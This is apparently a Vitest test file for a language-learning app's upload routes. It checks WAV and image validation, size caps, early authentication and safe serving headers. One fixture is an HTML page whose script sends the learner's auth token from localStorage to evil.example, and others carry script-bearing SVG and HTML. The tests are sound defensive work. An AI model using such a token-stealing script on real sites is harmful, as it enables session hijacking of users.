// @vitest-environment node
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest'
import { buildServer } from './app.mjs'
import { createState } from './state.mjs'
import { PCM_FORMAT, endlessFile, multipart, rawRequest, useTestServer, wavFile, wavHead } from './testing.mjs'
import { pictureTypeOf, wavProblem, wavSummary } from './uploads.mjs'

const WAV = wavFile()
const PNG = Buffer.concat([Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]), Buffer.alloc(40, 1)])
// The page of the attack: opened from the app's origin, it would read the learner's token.
const PAGE = Buffer.from('<!doctype html><script>fetch("https://evil.example/?t="+localStorage.getItem("lx:auth_token"))</script>')
const MB = 1024 * 1024

describe('what a recording is', () => {
  it.each([
    ['a recording as the app makes one', WAV, null],
    ['one with a list chunk before the audio', wavFile([['fmt ', PCM_FORMAT], ['LIST', Buffer.from('INFOx')], ['data', Buffer.alloc(10, 1)]]), null],
    ['an HTML page', PAGE, '不是 WAV 文件'],
    ['a RIFF file of another kind', Buffer.concat([Buffer.from('RIFF\x10\x00\x00\x00AVI '), Buffer.alloc(16)]), '不是 WAV 文件'],
    ['a header alone', wavFile([]), 'WAV 文件缺少格式信息'],
    ['a format of zero channels', wavFile([['fmt ', Buffer.alloc(16)], ['data', Buffer.alloc(10)]]), 'WAV 文件的格式信息无效'],
    ['no audio chunk', wavFile([['fmt ', PCM_FORMAT]]), 'WAV 文件没有录音数据'],
    ['an empty audio chunk', wavFile([['fmt ', PCM_FORMAT], ['data', Buffer.alloc(0)]]), 'WAV 文件没有录音数据'],
    ['audio cut short', wavFile([['fmt ', PCM_FORMAT], ['data', Buffer.alloc(10), 5000]]), 'WAV 文件不完整'],
    ['the format after the audio', wavFile([['data', Buffer.alloc(10)], ['fmt ', PCM_FORMAT]]), 'WAV 文件的格式信息应在录音数据之前'],
  ])('%s', (_name, data, problem) => {
    expect(wavProblem(data)).toBe(problem)
  })

  /** A fmt chunk: PCM of `channels`, `rate` Hz and `bits`, with its byte rate and block align as given (else as they follow). */
  const format = ({ channels = 1, rate = 16000, bits = 16, byteRate, blockAlign } = {}) => {
    const fmt = Buffer.alloc(16)
    const align = blockAlign ?? (channels * bits) / 8
    fmt.writeUInt16LE(1, 0)
    fmt.writeUInt16LE(channels, 2)
    fmt.writeUInt32LE(rate, 4)
    fmt.writeUInt32LE(byteRate ?? rate * align, 8)
    fmt.writeUInt16LE(align, 12)
    fmt.writeUInt16LE(bits, 14)
    return fmt
  }
  const withFormat = (options) => wavFile([['fmt ', format(options)], ['data', Buffer.alloc(2000, 7)]])

  it.each([
    ['1 Hz (2 KB would be 1,000 s)', { rate: 1 }],
    ['below 8,000 Hz', { rate: 7999 }],
    ['above 96,000 Hz', { rate: 96001 }],
    ['three channels', { channels: 3 }],
    ['12 bits a sample', { bits: 12, blockAlign: 2 }],
    ['a byte rate that disagrees with the rest', { byteRate: 1 }],
    ['a block align that disagrees with the rest', { blockAlign: 4, byteRate: 64000 }],
  ])('refuses a format no recorder writes: %s', (_name, options) => {
    expect(wavProblem(withFormat(options))).toBe('WAV 文件的格式信息无效')
  })

  it.each([
    ['8 kHz mono 8-bit', { rate: 8000, bits: 8 }, 0.25],
    ['48 kHz stereo 16-bit', { rate: 48000, channels: 2 }, 2000 / 192000],
    ['96 kHz stereo 32-bit', { rate: 96000, channels: 2, bits: 32 }, 2000 / 768000],
    ['16 kHz mono 24-bit: whole frames only', { bits: 24 }, 1998 / 48000],
  ])('takes %s and measures it by the data that is there', (_name, options, seconds) => {
    const wav = withFormat(options)
    expect(wavProblem(wav)).toBeNull()
    expect(wavSummary(wav).seconds).toBeCloseTo(seconds, 9)
  })
})

describe('what a picture is', () => {
  it.each([
    ['a PNG', PNG, 'image/png'],
    ['a JPEG', Buffer.concat([Buffer.from([0xff, 0xd8, 0xff, 0xe0]), Buffer.alloc(20)]), 'image/jpeg'],
    ['a GIF', Buffer.concat([Buffer.from('GIF89a'), Buffer.alloc(20)]), 'image/gif'],
    ['a WebP', Buffer.concat([Buffer.from('RIFF\x10\x00\x00\x00WEBPVP8 '), Buffer.alloc(20)]), 'image/webp'],
    ['an HTML page', PAGE, null],
    ['an SVG drawing (it may carry script)', Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'), null],
    ['a WAV recording', WAV, null],
    ['a PNG signature cut short', Buffer.concat([Buffer.from([0x89, 0x50, 0x4e, 0x47]), Buffer.alloc(20)]), null],
  ])('%s', (_name, data, type) => {
    expect(pictureTypeOf(data)?.contentType ?? null).toBe(type)
  })
})

describe('every upload route', () => {
  const server = useTestServer()
  let app
  let state
  let token
  beforeAll(() => {
    app = server.app
    state = server.state
  })
  beforeEach(() => {
    state.reset()
    token = state.createSession(1).accessToken
  })

  const auth = () => ({ authorization: `Bearer ${token}` })
  const stored = () => state.practiceRecordings.size + state.speakingRecordings.size + state.avatars.size

  async function examUrl() {
    const entered = await app.inject({ method: 'POST', url: '/api/aes/exam/EX-2026-07/enter', payload: {}, headers: auth() })
    return `/api/aes/exam/EX-2026-07/submitSpeaking?attemptId=${entered.json().data.attemptId}&questionIds=ES-1`
  }
  const level = 'questionIds=LTQ-S21&questionIds=LTQ-S31&questionIds=LTQ-S41&catQuestionIds=SPEAKING_L2_Q1&catQuestionIds=SPEAKING_L3_Q1&catQuestionIds=SPEAKING_L4_Q1'

  // name, the upload address, its file field, a good file, its type, where the stored file is served
  const ROUTES = [
    ['practice speaking', async () => '/api/aes/practice/submitSpeaking?batchNo=2026W28-S&category=SPEAKING&questionId=PS-1', 'file', WAV, 'audio/wav', (data) => data.fileUrl, 1, 10],
    ['level-test speaking', async () => `/api/aes/initialTest/submitSpeaking?${level}&isSkipped=false&isSkipped=true&isSkipped=true`, 'files0', WAV, 'audio/wav', (data) => `/api/aes/speaking/recordings/${data.files[0].fileId}`, 3, 10],
    ['exam speaking', examUrl, 'files0', WAV, 'audio/wav', (data) => `/api/aes/speaking/recordings/${data[0].fileId}`, 20, 10],
    ['avatar', async () => '/api/system/user/profile/avatar', 'avatarFile', PNG, 'image/png', (data) => `/api${data.imgUrl}`, 1, 5],
  ]

  async function upload(url, files, headers = {}) {
    const body = multipart(files)
    const res = await app.inject({ method: 'POST', url, payload: body.payload, headers: { ...body.headers, ...auth(), ...headers } })
    return { status: res.statusCode, ...res.json() }
  }

  it.each(ROUTES)('%s keeps its kind whatever the uploader claims, and serves it inert', async (_name, address, field, good, type, servedAt) => {
    const res = await upload(await address(), [[field, good, 'text/html']])
    expect(res).toMatchObject({ status: 200, code: 200 })
    const served = await app.inject({ url: servedAt(res.data), headers: auth() })
    expect(served.statusCode).toBe(200)
    expect(served.rawPayload.equals(good)).toBe(true)
    expect(served.headers).toMatchObject({
      'content-type': type,
      'x-content-type-options': 'nosniff',
      'cross-origin-resource-policy': 'same-origin',
    })
    expect(served.headers['content-security-policy']).toBe("default-src 'none'; sandbox; frame-ancestors 'none'")
    expect(served.headers['content-disposition']).toMatch(/^attachment; filename="\w+\.(wav|png)"$/)
  })

  it.each(ROUTES)('%s refuses a page posing as its file', async (_name, address, field) => {
    for (const claimed of ['text/html', 'audio/wav', 'image/png']) {
      const res = await upload(await address(), [[field, PAGE, claimed]])
      expect(res).toMatchObject({ status: 400, code: 400 })
      expect(res.msg).toMatch(/无效：/)
    }
    expect(stored()).toBe(0)
  })

  it.each(ROUTES)('%s refuses more files than it takes, and a file over its cap', async (_name, address, field, good, _type, _servedAt, maxFiles, capMb) => {
    const numbered = /\d$/.test(field)
    const many = Array.from({ length: maxFiles + 1 }, (_, i) => [numbered ? `files${i}` : field, good])
    expect(await upload(await address(), many)).toMatchObject({ status: 400, code: 400, msg: expect.stringContaining(`一次最多上传 ${maxFiles} 个`) })

    const big = Buffer.concat([good, Buffer.alloc(capMb * MB)])
    expect(await upload(await address(), [[field, big]])).toMatchObject({ status: 413, code: 413, msg: expect.stringContaining(`不能超过 ${capMb}MB`) })
    expect(stored()).toBe(0)
  })

  it.each(ROUTES)('%s takes multipart bodies only', async (_name, address) => {
    const url = await address()
    for (const [type, payload] of [
      ['application/json', '{"file":"UklGRg=="}'],
      ['application/x-www-form-urlencoded', 'file=RIFF'],
      ['text/html', PAGE.toString()],
    ]) {
      const res = await app.inject({ method: 'POST', url, payload, headers: { ...auth(), 'content-type': type } })
      expect([res.statusCode, res.json().code]).toEqual([415, 415])
    }
    expect(stored()).toBe(0)
  })

  it('refuses a body past the route’s cap before reading it, with a worded message', async () => {
    const [, address, field] = ROUTES[0]
    const res = await upload(await address(), [[field, Buffer.alloc(11 * MB)], [field, Buffer.alloc(11 * MB)]])
    expect(res).toMatchObject({ status: 413, code: 413, msg: '上传内容过大：最多 1 个录音，每个不超过 10MB' })
  })
})

describe('an upload is judged before it is read', () => {
  let app
  let port
  let state
  let token
  beforeAll(async () => {
    state = createState()
    app = buildServer({ logger: false, state })
    await app.listen({ host: '127.0.0.1', port: 0 })
    port = app.server.address().port
  })
  afterAll(() => app.close())
  beforeEach(() => {
    state.reset()
    token = state.createSession(1).accessToken
  })

  const BOUNDARY = { 'content-type': 'multipart/form-data; boundary=lexoraTestBoundary' }
  const level = '/api/aes/initialTest/submitSpeaking?questionIds=LTQ-S21&questionIds=LTQ-S31&questionIds=LTQ-S41&catQuestionIds=SPEAKING_L2_Q1&catQuestionIds=SPEAKING_L3_Q1&catQuestionIds=SPEAKING_L4_Q1&isSkipped=false&isSkipped=false&isSkipped=false'
  const exam = async () => {
    const entered = await app.inject({ method: 'POST', url: '/api/aes/exam/EX-2026-07/enter', payload: {}, headers: { authorization: `Bearer ${token}` } })
    return `/api/aes/exam/EX-2026-07/submitSpeaking?attemptId=${entered.json().data.attemptId}&questionIds=ES-1&questionIds=ES-2`
  }
  const ROUTES = [
    ['practice speaking', async () => '/api/aes/practice/submitSpeaking?batchNo=2026W28-S&category=SPEAKING&questionId=PS-1', 10 * MB + 64 * 1024],
    ['level-test speaking', async () => level, 30 * MB + 64 * 1024],
    ['exam speaking', exam, 200 * MB + 64 * 1024],
    ['avatar', async () => '/api/system/user/profile/avatar', 5 * MB + 64 * 1024],
  ]

  it.each(ROUTES)('%s refuses a request without a valid token from its headers, before any body byte', async (_name, address) => {
    const path = await address()
    for (const authorization of [undefined, 'Bearer not-a-session', `Basic ${Buffer.from('lexora-app:lexora-demo-secret').toString('base64')}`]) {
      const headers = { ...BOUNDARY, 'content-length': 190 * MB, ...(authorization ? { authorization } : {}) }
      // No body is sent at all: an answer must come from the headers alone.
      const res = await rawRequest(port, { path, headers, timeoutMs: 3000 })
      expect([res.status, JSON.parse(res.body).code]).toEqual([401, 401])
    }
  })

  it.each(ROUTES)('%s refuses a declared length past its cap from its headers', async (_name, address, cap) => {
    const path = await address()
    const res = await rawRequest(port, { path, headers: { ...BOUNDARY, 'content-length': cap + 1, authorization: `Bearer ${token}` }, timeoutMs: 3000 })
    expect(res.status).toBe(413)
    expect(JSON.parse(res.body).msg).toMatch(/^上传内容过大：最多 \d+ 个(录音|图片)，每个不超过 \d+MB$/)
  })

  it('cuts a streamed body off as soon as a file passes its cap', async () => {
    const path = await exam()
    const res = await rawRequest(port, { path, chunked: true, headers: { ...BOUNDARY, authorization: `Bearer ${token}` }, bodyChunks: endlessFile('files0', wavHead(9 * MB), 80 * MB) })
    expect(res.status).toBe(413)
    expect(JSON.parse(res.body).msg).toBe('录音不能超过 10MB')
    // what the sockets between took aside, no more than the file's cap was sent
    expect(res.sent).toBeLessThan(24 * MB)
    expect(state.speakingRecordings.size).toBe(0)
  })

  it.each([
    ['a page posing as a recording', 'files0', Buffer.from('<!doctype html><script>alert(1)</script>'), 400, '录音无效：不是 WAV 文件'],
    ['a field the route does not take', 'avatarFile', wavHead(1000), 400, '无效的录音字段: avatarFile'],
    ['a recording that says it is longer than the cap', 'files0', wavHead(2 ** 31), 413, '录音不能超过 10MB'],
  ])('stops reading at the first bytes of %s', async (_name, field, head, status, msg) => {
    const path = await exam()
    const res = await rawRequest(port, { path, chunked: true, headers: { ...BOUNDARY, authorization: `Bearer ${token}` }, bodyChunks: endlessFile(field, head, 60 * MB) })
    expect([res.status, JSON.parse(res.body).msg]).toEqual([status, msg])
    expect(res.sent).toBeLessThan(16 * MB)
  })

  it('still takes a well-formed streamed upload', async () => {
    const path = await exam()
    const { payload } = multipart([['files0', WAV], ['files1', WAV]])
    const pieces = Array.from({ length: Math.ceil(payload.length / 7) }, (_, i) => payload.subarray(i * 7, i * 7 + 7))
    const res = await rawRequest(port, { path, chunked: true, headers: { ...BOUNDARY, authorization: `Bearer ${token}` }, bodyChunks: pieces })
    expect(res.status).toBe(200)
    expect(JSON.parse(res.body).data.map((f) => f.questionId)).toEqual(['ES-1', 'ES-2'])
    expect([...state.speakingRecordings.values()].map((r) => r.file.data.equals(WAV))).toEqual([true, true])
  })
})
